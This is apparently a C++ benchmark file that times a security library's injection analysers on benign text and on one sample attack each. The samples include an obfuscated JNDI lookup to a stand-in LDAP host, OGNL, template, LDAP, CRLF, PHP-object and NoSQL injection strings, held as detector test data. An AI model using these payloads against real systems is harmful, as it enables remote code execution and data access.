// The Java, PHP, template, JNDI, LDAP, CR/LF and NoSQL analysers on a
// typical benign value, on 1 MB of benign text full of the bytes their
// forms start with (dots, parentheses, braces, dollars, quotes, line
// breaks), and on an attack.
#include <benchmark/benchmark.h>

#include <string>
#include <string_view>

#include "screen/crlf_analyser.h"
#include "screen/java_analyser.h"
#include "screen/jndi_analyser.h"
#include "screen/ldap_analyser.h"
#include "screen/nosql_analyser.h"
#include "screen/php_analyser.h"
#include "screen/template_analyser.h"

namespace {

using Analyse = std::optional<kova::Finding> (*)(std::string_view);

// Built on the first call and then shared by reference, so the megabyte runs of all the analysers
// read one copy. Whole paragraphs are appended until 1 << 20 bytes are reached, so the text runs
// past that by less than one paragraph.
const std::string& benignMegabyte() {
  static const std::string text = [] {
    const std::string para =
        "Thanks for the update (see below). The price is $20, total US$ 40; mail me at jane.doe@example.com.\n"
        "{\"id\": 17, \"name\": \"O'Reilly\", \"tags\": [\"a\", \"b\"]} https://example.com/a/b.php?c=d&e=f\n"
        "Call (555) 123-4567 :-) or see java.util.List, #3 costs 10% more & ships {soon}; it's 'fine'.\n";
    std::string s;
    while (s.size() < (1u << 20)) s += para;
    return s;
  }();
  return text;
}

// The string is made before the loop, so an iteration times only the call and the release of its
// result.
void BM_Typical(benchmark::State& state, Analyse run) {
  const std::string value = "Jane O'Reilly, 12 Main St. (2nd floor)";
  for (auto _ : state) benchmark::DoNotOptimize(run(value));
}

void BM_Megabyte(benchmark::State& state, Analyse run) {
  const std::string& value = benignMegabyte();
  for (auto _ : state) benchmark::DoNotOptimize(run(value));
  // Uses the real size, because the text is a little longer than 1 << 20 bytes.
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * value.size()));
}

// The payload comes as a C string and is copied up to its first NUL, so one with an embedded NUL
// would be cut short.
void BM_Attack(benchmark::State& state, Analyse run, const char* value) {
  const std::string v = value;
  for (auto _ : state) benchmark::DoNotOptimize(run(v));
}

// Registers three benchmarks per analyser, shown as BM_Typical/java, BM_Megabyte/java and so on.
// The name is only turned into text, which is why the keyword template can serve as one. The last
// line brings its own semicolon, so uses carry none.
#define KOVA_ANALYSER_BENCH(name, fn, attack)                              \
  BENCHMARK_CAPTURE(BM_Typical, name, fn);                                 \
  BENCHMARK_CAPTURE(BM_Megabyte, name, fn)->Unit(benchmark::kMillisecond); \
  BENCHMARK_CAPTURE(BM_Attack, name, fn, attack);

KOVA_ANALYSER_BENCH(java, kova::analyseJava, "%{(#_memberAccess['allowStaticMethodAccess']=true)}")
KOVA_ANALYSER_BENCH(php, kova::analysePHP, "O:8:\"stdClass\":1:{s:1:\"a\";i:1;}")
KOVA_ANALYSER_BENCH(template, kova::analyseTemplate, "{{''.__class__.__mro__[2].__subclasses__()}}")
KOVA_ANALYSER_BENCH(jndi, kova::analyseJNDI, "${${lower:j}${::-n}di:ldap://x.example/a}")
KOVA_ANALYSER_BENCH(ldap, kova::analyseLDAP, "*)(uid=*))(|(uid=*")
KOVA_ANALYSER_BENCH(crlf, kova::analyseCRLF, "x\r\nSet-Cookie: a=b")
KOVA_ANALYSER_BENCH(nosql, kova::analyseNoSQL, "{\"$gt\": \"\"}")

}  // namespace
